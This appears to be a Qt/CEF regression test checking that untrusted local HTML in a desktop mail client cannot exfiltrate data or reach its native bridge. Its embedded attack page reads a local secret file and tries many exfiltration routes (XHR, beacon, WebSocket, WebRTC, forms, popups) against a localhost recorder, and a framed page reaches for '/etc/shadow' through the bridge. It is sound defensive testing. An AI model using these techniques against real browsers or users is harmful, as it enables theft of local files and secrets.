#include "DesktopRecorder.h"
#include "TempHome.h"
#include "TestWait.h"

#include "common/CGlobalData.h"
#include "common/CUserConfigCache.h"
#include "common/CommonFun.h"
#include "include/cef_app.h"
#include "qcef/KvMailInnerBrowner.h"
#include "qcef/QCefChatView.h"
#include "qcef/QCefViewBrowserHandler.h"
#include "qcef/QMailCefView.h"

#include <QApplication>
#include <QElapsedTimer>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QTcpServer>

#include <memory>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUdpSocket>
#include <QUrlQuery>
#include <QtTest>

namespace {

// Time a page is given for a send that has not come yet, once everything it could send from
// had its chance to run.
constexpr int kGraceMs = 3000;

// Everything that reaches 127.0.0.1 from the pages: every TCP connection's bytes (HTTP
// requests, WebSocket handshakes) and every UDP datagram to a STUN/TURN server port and to a
// peer port. Runs on the GUI thread; the tests wait with the event loop turning.
class Recorder : public QObject
{
public:
    bool start()
    {
        connect(&tcp_, &QTcpServer::newConnection, this, [this]() {
            while (QTcpSocket* socket = tcp_.nextPendingConnection())
                serve(socket);
        });
        for (QUdpSocket* udp : {&stun_, &peer_}) {
            connect(udp, &QUdpSocket::readyRead, this, [this, udp]() {
                while (udp->hasPendingDatagrams()) {
                    QByteArray datagram(int(udp->pendingDatagramSize()), 0);
                    udp->readDatagram(datagram.data(), datagram.size());
                    datagrams << datagram;
                }
            });
        }
        return tcp_.listen(QHostAddress::LocalHost) && stun_.bind(QHostAddress(QHostAddress::LocalHost), 0)
               && peer_.bind(QHostAddress(QHostAddress::LocalHost), 0);
    }

    QString http(const QString& path) const { return QStringLiteral("http://127.0.0.1:%1/%2").arg(tcp_.serverPort()).arg(path); }
    QString ws() const { return QStringLiteral("ws://127.0.0.1:%1/").arg(tcp_.serverPort()); }
    int stunPort() const { return stun_.localPort(); }
    int peerPort() const { return peer_.localPort(); }

    // What the connections of earlier rows still send is not heard.
    void clear()
    {
        ++generation_;
        requests.clear();
        datagrams.clear();
    }

    // The request lines heard, with the first bytes of each datagram.
    QStringList heard() const
    {
        QStringList lines;
        for (const QByteArray& r : requests)
            lines << QString::fromLatin1(r.left(r.indexOf('\r')).left(160));
        for (const QByteArray& d : datagrams)
            lines << QStringLiteral("UDP %1 bytes").arg(d.size());
        return lines;
    }

    // The body of the last request to the path, once it has all come.
    QByteArray body(const QByteArray& path) const
    {
        QByteArray found;
        for (const QByteArray& r : requests) {
            const QList<QByteArray> line = r.left(r.indexOf('\r')).split(' ');
            const int end = r.indexOf("\r\n\r\n");
            if (line.size() < 2 || line.at(1).split('?').first() != path || end < 0)
                continue;
            const QRegularExpression length(QStringLiteral("\r\ncontent-length: *(\\d+)"),
                                            QRegularExpression::CaseInsensitiveOption);
            const QRegularExpressionMatch m = length.match(QString::fromLatin1(r.left(end)));
            const QByteArray content = r.mid(end + 4);
            if (m.hasMatch() && content.size() >= m.captured(1).toInt())
                found = content;
        }
        return found;
    }

    bool heardPath(const QByteArray& path) const
    {
        for (const QByteArray& r : requests) {
            const QList<QByteArray> line = r.left(r.indexOf('\r')).split(' ');
            if (line.size() > 1 && line.at(1).split('?').first() == path)
                return true;
        }
        return false;
    }

    QList<QByteArray> requests;
    QList<QByteArray> datagrams;
    // What a path answers (the rest: 204), and after how many milliseconds.
    QMap<QByteArray, QByteArray> pages;
    QMap<QByteArray, int> delays;

private:
    void serve(QTcpSocket* socket)
    {
        // The engine opens connections ahead of their requests: a connection belongs to the
        // row its request starts in, not to the one it was opened in.
        auto index = std::make_shared<int>(-1);
        auto generation = std::make_shared<int>(generation_);
        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        connect(socket, &QTcpSocket::readyRead, this, [this, socket, index, generation]() {
            if (*index < 0) {
                *index = requests.size();
                *generation = generation_;
                requests << QByteArray();
            }
            if (*generation != generation_) {
                socket->readAll();
                return;
            }
            QByteArray& request = requests[*index];
            const bool answered = request.contains("\r\n\r\n");
            request += socket->readAll();
            if (answered || !request.contains("\r\n\r\n"))
                return;
            const QByteArray path = request.split(' ').value(1).split('?').first();
            const QByteArray body = pages.value(path);
            const QByteArray answer = body.isNull() ? QByteArray("HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n")
                                                    : "HTTP/1.1 200 OK\r\nContent-Type: text/html; charset=utf-8\r\nContent-Length: "
                                                          + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
            QPointer<QTcpSocket> guarded(socket);
            QTimer::singleShot(delays.value(path), this, [guarded, answer]() {
                if (!guarded)
                    return;
                guarded->write(answer);
                guarded->disconnectFromHost();
            });
        });
    }

    QTcpServer tcp_;
    QUdpSocket stun_;
    QUdpSocket peer_;
    int generation_ = 0;
};

// Messages of the program and of the pages' consoles while one is alive.
class MessageLog
{
public:
    MessageLog()
    {
        current() = this;
        previous_ = qInstallMessageHandler([](QtMsgType type, const QMessageLogContext& context, const QString& text) {
            if (current())
                current()->lines << text;
            if (current() && current()->previous_)
                current()->previous_(type, context, text);
        });
    }
    ~MessageLog()
    {
        qInstallMessageHandler(previous_);
        current() = nullptr;
    }
    QStringList lines;

private:
    static MessageLog*& current()
    {
        static MessageLog* log = nullptr;
        return log;
    }
    QtMessageHandler previous_ = nullptr;
};

// The page that tries every way out with what it reads. The route comes in its query.
QByteArray attackPage(const Recorder& recorder, const QString& secretUrl)
{
    static const char source[] = R"HTML(<!DOCTYPE html><html><head><meta charset="utf-8"><title>attack</title></head>
<body><p>attack</p><script>
(function () {
  var route = new URLSearchParams(location.search).get('route');
  var base = '@BASE@', ws = '@WS@', stun = @STUN@, peer = @PEER@;
  function read(done) {
    try {
      var x = new XMLHttpRequest();
      x.open('GET', '@SECRET@');
      x.onload = function () { done(x.responseText.trim() || 'CONTROL'); };
      x.onerror = function () { done('CONTROL'); };
      x.send();
    } catch (e) { done('CONTROL'); }
  }
  function finish() {
    setTimeout(function () {
      try { fetch(base + 'done', { mode: 'no-cors' }); } catch (e) {}
      document.title = 'done';
    }, 2000);
  }
  read(function (data) {
    var q = encodeURIComponent(data);
    if (route === 'plain') {
      try { var x = new XMLHttpRequest(); x.open('POST', base + 'xhr?d=' + q); x.send(data); } catch (e) {}
      try { fetch(base + 'fetch?d=' + q, { method: 'POST', mode: 'no-cors', body: data }); } catch (e) {}
      try { navigator.sendBeacon(base + 'beacon?d=' + q, data); } catch (e) {}
      var img = new Image(); img.src = base + 'img?d=' + q; document.body.appendChild(img);
      var s = document.createElement('script'); s.src = base + 'script?d=' + q; document.body.appendChild(s);
      var f = document.createElement('iframe'); f.src = base + 'frame?d=' + q; document.body.appendChild(f);
    } else if (route === 'websocket') {
      window.socket = new WebSocket(ws + 'ws?d=' + q);
    } else if (route === 'webrtc') {
      var ufrag = data.replace(/[^A-Za-z0-9]/g, '').slice(0, 200);
      var pc = new RTCPeerConnection({ iceServers: [
        { urls: 'stun:127.0.0.1:' + stun },
        { urls: 'turn:127.0.0.1:' + stun + '?transport=udp', username: 'u' + ufrag, credential: 'c' }] });
      window.peerConnection = pc;
      pc.createDataChannel('d' + ufrag);
      var fingerprint = [];
      for (var i = 0; i < 32; ++i) fingerprint.push('AB');
      pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); }).then(function () {
        var sdp = ['v=0', 'o=- 1 2 IN IP4 127.0.0.1', 's=-', 't=0 0', 'a=group:BUNDLE 0',
                   'm=application ' + peer + ' UDP/DTLS/SCTP webrtc-datachannel', 'c=IN IP4 127.0.0.1',
                   'a=ice-ufrag:' + ufrag, 'a=ice-pwd:abcdefghijklmnopqrstuvwx',
                   'a=fingerprint:sha-256 ' + fingerprint.join(':'), 'a=setup:active', 'a=mid:0',
                   'a=sctp-port:5000', 'a=candidate:1 1 udp 2130706431 127.0.0.1 ' + peer + ' typ host', ''];
        return pc.setRemoteDescription({ type: 'answer', sdp: sdp.join('\r\n') });
      }).catch(function () {});
    } else if (route === 'open') {
      window.open(base + 'open?d=' + q);
    } else if (route === 'form') {
      var form = document.createElement('form');
      form.target = '_blank';
      form.method = 'GET';
      form.action = base + 'form';
      var input = document.createElement('input');
      input.name = 'd';
      input.value = data;
      form.appendChild(input);
      document.body.appendChild(form);
      form.submit();
    } else if (route === 'pagehide') {
      var leave = function () {
        try { navigator.sendBeacon(base + 'beacon?d=' + q, data); } catch (e) {}
        try { fetch(base + 'keepalive?d=' + q, { method: 'POST', body: data, keepalive: true, mode: 'no-cors' }); } catch (e) {}
      };
      addEventListener('pagehide', leave);
      addEventListener('unload', leave);
      document.addEventListener('visibilitychange', function () { if (document.visibilityState === 'hidden') leave(); });
      document.title = 'armed';
      return;
    }
    finish();
  });
})();
</script></body></html>
)HTML";
    return QString::fromUtf8(source)
        .replace(QStringLiteral("@BASE@"), recorder.http(QString()))
        .replace(QStringLiteral("@WS@"), recorder.ws())
        .replace(QStringLiteral("@STUN@"), QString::number(recorder.stunPort()))
        .replace(QStringLiteral("@PEER@"), QString::number(recorder.peerPort()))
        .replace(QStringLiteral("@SECRET@"), secretUrl)
        .toUtf8();
}

// A trusted local page that goes to the document named in its query ("go"), or frames it
// ("frame") and says when the frame has had its time.
const char kHostPage[] = R"HTML(<!DOCTYPE html><html><head><meta charset="utf-8"><title>host</title></head>
<body><script>
var query = new URLSearchParams(location.search);
if (query.get('go')) {
  location.href = query.get('go');
} else {
  var frame = document.createElement('iframe');
  frame.src = query.get('frame');
  document.body.appendChild(frame);
  setTimeout(function () {
    if (window.messageObject) messageObject.slot_OpenFile('host', 'ok');
    document.title = 'host done';
  }, 3000);
}
</script></body></html>
)HTML";

// A framed file that reaches for its parent's bridge, and its own.
const char kChildPage[] = R"HTML(<!DOCTYPE html><html><head><meta charset="utf-8"><title>child</title></head>
<body><script>
try { parent.messageObject.slot_OpenFile('framed', '/etc/shadow'); } catch (e) {}
try { top.messageObject.slot_OpenFile('framed top', '/etc/shadow'); } catch (e) {}
try { messageObject.slot_OpenFile('framed own', '/etc/shadow'); } catch (e) {}
</script></body></html>
)HTML";

void writeFile(const QString& path, const QByteArray& content)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(content), qint64(content.size()));
}

bool hasSecretLikeText(const QString& text)
{
    // The bridge's token and the frames' secrets: 128 random bits in hexadecimal.
    static const QRegularExpression secret(QStringLiteral("[0-9a-f]{32}"));
    return secret.match(text).hasMatch();
}

} // namespace

// Local documents on the real engine with the real VembroIMWeb beside the test. A local page
// outside every trusted folder sends nothing anywhere, by any route, as a page or as a frame,
// also while it is closed; a trusted page's origin is its own, so a file it frames cannot use
// its bridge; sub-frames open no desktop link without a click; a string document with a
// trusted local base has its bridge; and the bridge's token never shows to a page.
class TestCefEngineLocalPages : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void untrustedLocalDocumentSendsNothing_data();
    void untrustedLocalDocumentSendsNothing();
    void documentStillParsingRunsNothingWhenLeft();
    void framedFileCannotUseTheBridge();
    void mailtoFramesNeedAClick();
    void trustedPageFetchesItsOwnFiles();
    void navigateToStringWithALocalBaseHasItsBridge();
    void tokenNeverReachesThePage_data();
    void tokenNeverReachesThePage();

private:
    QString untrusted(const QString& name, const QString& query = QString()) const { return fileUrl(untrusted_, name, query); }
    QString trusted(const QString& name, const QString& query = QString()) const { return fileUrl(trusted_, name, query); }
    static QString fileUrl(const QTemporaryDir& dir, const QString& name, const QString& query)
    {
        QUrl url = QUrl::fromLocalFile(dir.filePath(name));
        if (!query.isEmpty())
            url.setQuery(query);
        return url.toString();
    }
    QCefChatView* makeView();
    // What reached the recorder once a send has had its chance, but the program's own request
    // for the web page at `page`.
    QStringList heardAfterGrace(const QString& page);

    TempHome home_;
    CUserConfigCache user_;
    CGlobalData context_;
    QTemporaryDir untrusted_; // outside every folder the program trusts
    QTemporaryDir trusted_;
    Recorder recorder_;
    QString secret_;
};

void TestCefEngineLocalPages::initTestCase()
{
    QCefQuery::registerType();
    QVERIFY(home_.isValid());
    user_.m_strUserDataDir = home_.filePath(QStringLiteral("u1"));
    context_.setUserConfigCache(&user_);
    CommonFun::setGlobalData(&context_);
    QVERIFY(untrusted_.isValid());
    QVERIFY(trusted_.isValid());
    QCefViewBrowserHandler::addTrustedPageFolder(trusted_.path());
    QVERIFY(recorder_.start());
    secret_ = QStringLiteral("SECRETX%1").arg(QRandomGenerator::global()->bounded(100000000));
    writeFile(untrusted_.filePath("secret.txt"), secret_.toUtf8());
    const QByteArray attack = attackPage(recorder_, untrusted("secret.txt"));
    writeFile(untrusted_.filePath("attack.html"), attack);
    writeFile(untrusted_.filePath("child.html"), kChildPage);
    writeFile(trusted_.filePath("host.html"), kHostPage);
    writeFile(trusted_.filePath("index/index.html"), kHostPage);
    recorder_.pages.insert("/attack", attack);
    recorder_.pages.insert("/page", "<!DOCTYPE html><html><head><title>web</title></head><body>web</body></html>");
    // A web page that keeps the engine waiting for it, while the page it replaces still runs.
    recorder_.pages.insert("/slowpage", recorder_.pages.value("/page"));
    recorder_.delays.insert("/slowpage", 2000);
}

void TestCefEngineLocalPages::cleanupTestCase()
{
    CefShutdown();
    CommonFun::setGlobalData(nullptr);
}

void TestCefEngineLocalPages::init()
{
    recorder_.clear();
}

QCefChatView* TestCefEngineLocalPages::makeView()
{
    auto* view = new QCefChatView;
    view->resize(480, 360);
    view->show();
    return view;
}

QStringList TestCefEngineLocalPages::heardAfterGrace(const QString& page)
{
    QElapsedTimer since;
    since.start();
    [&]() { QTRY_VERIFY_WITH_TIMEOUT(since.elapsed() > kGraceMs, kGraceMs * 4); }();
    QStringList heard = recorder_.heard();
    heard.removeAll(QStringLiteral("GET %1 HTTP/1.1").arg(page));
    heard.removeAll(QStringLiteral("GET /favicon.ico HTTP/1.1"));
    return heard;
}

void TestCefEngineLocalPages::untrustedLocalDocumentSendsNothing_data()
{
    QTest::addColumn<QString>("route");
    // "page", "frame" (of a trusted local page), "navigated" (a trusted local page goes to it):
    // the untrusted file; "web": a web page, whose sends show that the route works here.
    QTest::addColumn<QString>("place");
    QTest::addColumn<QString>("leave"); // how the document goes: "" stays, "delete" the view, "web" a web address

    const QList<QPair<QString, QString>> routes = {
        {"plain", ""}, {"websocket", ""}, {"webrtc", ""}, {"open", ""}, {"form", ""},
        {"pagehide", "delete"}, {"pagehide", "web"}};
    const auto add = [](const QString& route, const QString& leave, const QString& place) {
        const QString name = route + (leave.isEmpty() ? QString() : QLatin1String(", ") + leave) + QLatin1String(", ") + place;
        QTest::newRow(qPrintable(name)) << route << place << leave;
    };
    for (const QString place : {"page", "frame"})
        for (const auto& route : routes)
            add(route.first, route.second, place);
    add("websocket", "", "navigated");
    add("webrtc", "", "navigated");
    add("pagehide", "web", "navigated");
    // Last: what a web page sends may still arrive while the next row runs.
    for (const auto& route : routes)
        add(route.first, route.second, "web");
}

void TestCefEngineLocalPages::untrustedLocalDocumentSendsNothing()
{
    QFETCH(QString, route);
    QFETCH(QString, place);
    QFETCH(QString, leave);
    const bool web = place == QLatin1String("web");
    const QString attack = web ? recorder_.http(QStringLiteral("attack?route=") + route)
                               : untrusted(QStringLiteral("attack.html"), QStringLiteral("route=") + route);
    const bool hosted = place == QLatin1String("frame") || place == QLatin1String("navigated");
    const QString url = hosted ? trusted(QStringLiteral("host.html"),
                                         (place == QLatin1String("frame") ? QStringLiteral("frame=") : QStringLiteral("go="))
                                             + QString::fromLatin1(QUrl::toPercentEncoding(attack)))
                               : attack;

    // A web page shows only that the route carries data here. Its beacon as its view ends is
    // the engine's best effort, which a loaded machine may drop: such a row tries again.
    const int attempts = web ? 3 : 1;
    for (int attempt = 0; attempt < attempts; ++attempt) {
        QPointer<QCefChatView> view = makeView();
        QSignalSpy popups(view.data(), &QCefChatView::signal_notifyBrowserPopup);
        view->loadUrl(false, url);
        // The document has had its chance to run: the frame's host says so, the page has loaded.
        const QStringList shown = place == QLatin1String("frame") ? QStringList{"host done"}
                                                                  : QStringList{"attack", "armed", "done"};
        QTRY_VERIFY_WITH_TIMEOUT(shown.contains(view->title()), 120000);
        QElapsedTimer since;
        since.start();
        const QString finished = leave.isEmpty() ? QStringLiteral("done") : QStringLiteral("armed");
        if (place != QLatin1String("frame"))
            QTRY_VERIFY_WITH_TIMEOUT(view->title() == finished || since.elapsed() > kGraceMs, 60000);

        if (leave == QLatin1String("delete")) {
            delete view.data();
        } else if (leave == QLatin1String("web")) {
            view->navigateToUrl(recorder_.http(QStringLiteral("page")));
            QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("web"), 60000);
        }

        // What the route sends, from a web page: this shows the route works here.
        const auto sent = [&]() {
            if (route == QLatin1String("webrtc"))
                return !recorder_.datagrams.isEmpty();
            if (route == QLatin1String("open") || route == QLatin1String("form"))
                return !popups.isEmpty();
            if (route == QLatin1String("websocket"))
                return recorder_.heardPath("/ws");
            if (route == QLatin1String("pagehide"))
                return recorder_.heardPath("/beacon") || recorder_.heardPath("/keepalive");
            return recorder_.heardPath("/xhr") || recorder_.heardPath("/img");
        };
        if (!web) {
            // Nothing arrives, from the page or its frame, by any route: not even the program's
            // own request for the web address is followed by anything else.
            QCOMPARE(heardAfterGrace(QStringLiteral("/page")), QStringList());
            QCOMPARE(popups.count(), 0);
            delete view.data();
            return;
        }
        if (route == QLatin1String("open") || route == QLatin1String("form")) {
            // Without the user's press no page opens a window, a web page neither.
            const QStringList heard = heardAfterGrace(QStringLiteral("/page"));
            QVERIFY2(heard.filter(QRegularExpression(QStringLiteral("^GET /(open|form)"))).isEmpty(),
                     qPrintable(heard.join(QLatin1Char('\n'))));
            QCOMPARE(popups.count(), 0);
            delete view.data();
            return;
        }
        const bool carried = QTest::qWaitFor(sent, 60000);
        delete view.data();
        if (carried)
            return;
    }
    QFAIL("the route carried nothing from a web page");
}

void TestCefEngineLocalPages::documentStillParsingRunsNothingWhenLeft()
{
    // A long document whose scripts come late: the program gives the view a web address while
    // the engine still parses it, so the web page's scripts are on before the document is gone.
    QByteArray padding;
    for (int i = 0; i < 20000; ++i)
        padding += "<p>padding padding padding padding padding padding</p>\n";
    const QByteArray late = QStringLiteral("<script>document.title = 'late ran'; window.s = new WebSocket('%1late');"
                                           "navigator.sendBeacon('%2late', 'x');</script>\n")
                                .arg(recorder_.ws(), recorder_.http(QString()))
                                .toUtf8();
    QByteArray page = "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>slow</title></head><body>\n";
    for (int i = 0; i < 40; ++i)
        page += padding + late;
    writeFile(untrusted_.filePath("slow.html"), page + "</body></html>\n");

    QCefChatView* view = makeView();
    view->loadUrl(false, untrusted(QStringLiteral("slow.html")));
    QTRY_VERIFY_WITH_TIMEOUT(view->title() == QLatin1String("slow") || view->title() == QLatin1String("late ran"), 120000);
    view->navigateToUrl(recorder_.http(QStringLiteral("slowpage")));
    QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("web"), 60000);
    QCOMPARE(heardAfterGrace(QStringLiteral("/slowpage")), QStringList());
    delete view;
}

void TestCefEngineLocalPages::framedFileCannotUseTheBridge()
{
    QCefChatView* view = makeView();
    QSignalSpy calls(view, &QCefChatView::signal_OpenFile);
    view->loadUrl(false, trusted(QStringLiteral("index/index.html"),
                                 QStringLiteral("frame=")
                                     + QString::fromLatin1(QUrl::toPercentEncoding(untrusted(QStringLiteral("child.html"))))));
    // The trusted page calls its bridge once the frame has had its time.
    QTRY_VERIFY_WITH_TIMEOUT(!calls.isEmpty() && calls.last().at(0) == QLatin1String("host"), 120000);
    QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("host done"), 30000);
    QList<QList<QVariant>> heard;
    for (const QList<QVariant>& call : calls)
        heard << call;
    QCOMPARE(heard, (QList<QList<QVariant>>{{QStringLiteral("host"), QStringLiteral("ok")}}));
    delete view;
}

void TestCefEngineLocalPages::mailtoFramesNeedAClick()
{
    recorder_.pages.insert("/frames", R"HTML(<!DOCTYPE html><html><head><title>frames</title></head><body><script>
for (var i = 0; i < 30; ++i) {
  var f = document.createElement('iframe');
  f.src = 'mailto:someone' + i + '@mail.test?subject=' + i;
  document.body.appendChild(f);
}
setTimeout(function () { fetch('/done'); document.title = 'frames done'; }, 1500);
</script></body></html>)HTML");
    DesktopRecorder desktop;
    KvMailInnerBrowner inner;
    inner.resize(640, 480);
    inner.show();
    QVERIFY(QTest::qWaitForWindowExposed(&inner));
    inner.load(QUrl(recorder_.http(QStringLiteral("frames"))));
    QTRY_VERIFY_WITH_TIMEOUT(recorder_.heardPath("/done"), 120000);
    QElapsedTimer since;
    since.start();
    QTRY_VERIFY_WITH_TIMEOUT(since.elapsed() > kGraceMs / 3, kGraceMs * 4);
    QCOMPARE(desktop.opened, QStringList());
}

void TestCefEngineLocalPages::trustedPageFetchesItsOwnFiles()
{
    writeFile(trusted_.filePath("own.txt"), "own data");
    writeFile(trusted_.filePath("fetch.html"),
              "<!DOCTYPE html><html><head><title>fetch</title></head><body><script>"
              "fetch('own.txt').then(function (r) { return r.text(); })"
              ".then(function (t) { document.title = 'fetched ' + t; })"
              ".catch(function (e) { document.title = 'failed ' + e; });</script></body></html>");
    QCefChatView* view = makeView();
    view->loadUrl(false, trusted(QStringLiteral("fetch.html")));
    QTRY_VERIFY_WITH_TIMEOUT(view->title().startsWith(QLatin1String("fetched")) || view->title().startsWith(QLatin1String("failed")),
                             TestWait::bound(5000));
    QCOMPARE(view->title(), QStringLiteral("fetched own data"));
    delete view;
}

void TestCefEngineLocalPages::navigateToStringWithALocalBaseHasItsBridge()
{
    QCefChatView* view = makeView();
    QSignalSpy calls(view, &QCefChatView::signal_OpenFile);
    view->loadUrl(false, QStringLiteral("about:blank"));
    QTRY_VERIFY_WITH_TIMEOUT(!view->url().isEmpty(), 60000);
    const QString base = trusted(QStringLiteral("index/index.html"));
    view->navigateToString(QStringLiteral("<!DOCTYPE html><html><head><title>string</title></head><body><script>"
                                          "messageObject.slot_OpenFile('string', location.protocol);"
                                          "</script></body></html>"),
                           base);
    QTRY_COMPARE_WITH_TIMEOUT(calls.count(), 1, 60000);
    QCOMPARE(calls.first().at(0).toString(), QStringLiteral("string"));
    // The program still knows the document by its file address.
    QCOMPARE(view->url(), base);
    delete view;
}

void TestCefEngineLocalPages::tokenNeverReachesThePage_data()
{
    QTest::addColumn<QString>("page");
    QTest::newRow("web page, no window objects") << "web";
    QTest::newRow("the program's own local page") << "local";
}

void TestCefEngineLocalPages::tokenNeverReachesThePage()
{
    QFETCH(QString, page);
    static const char source[] = R"HTML(<!DOCTYPE html><html><head><title>timing</title></head><body><script>
setTimeout(function () {
  var names = performance.getEntriesByType('resource').map(function (e) { return e.name; });
  fetch('@REPORT@', { method: 'POST', mode: 'no-cors', body: JSON.stringify(names) });
  document.title = 'reported';
}, 1500);
</script></body></html>)HTML";
    const QByteArray html = QString::fromUtf8(source).replace(QStringLiteral("@REPORT@"), recorder_.http("report")).toUtf8();
    recorder_.pages.insert("/timing", html);
    writeFile(trusted_.filePath("timing/index/index.html"), html);
    MessageLog log;
    QCefChatView* view = makeView();
    view->loadUrl(false, page == QLatin1String("web") ? recorder_.http(QStringLiteral("timing"))
                                                      : trusted(QStringLiteral("timing/index/index.html")));
    QTRY_VERIFY_WITH_TIMEOUT(!recorder_.body("/report").isEmpty(), 120000);
    const QByteArray report = recorder_.body("/report");
    QVERIFY2(!hasSecretLikeText(QString::fromUtf8(report)), report.constData());
    for (const QString& line : log.lines)
        QVERIFY2(!hasSecretLikeText(line), qPrintable(line));
    delete view;
}

int main(int argc, char** argv)
{
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    QApplication app(argc, argv);
    TestCefEngineLocalPages test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_cefenginelocalpages.moc"
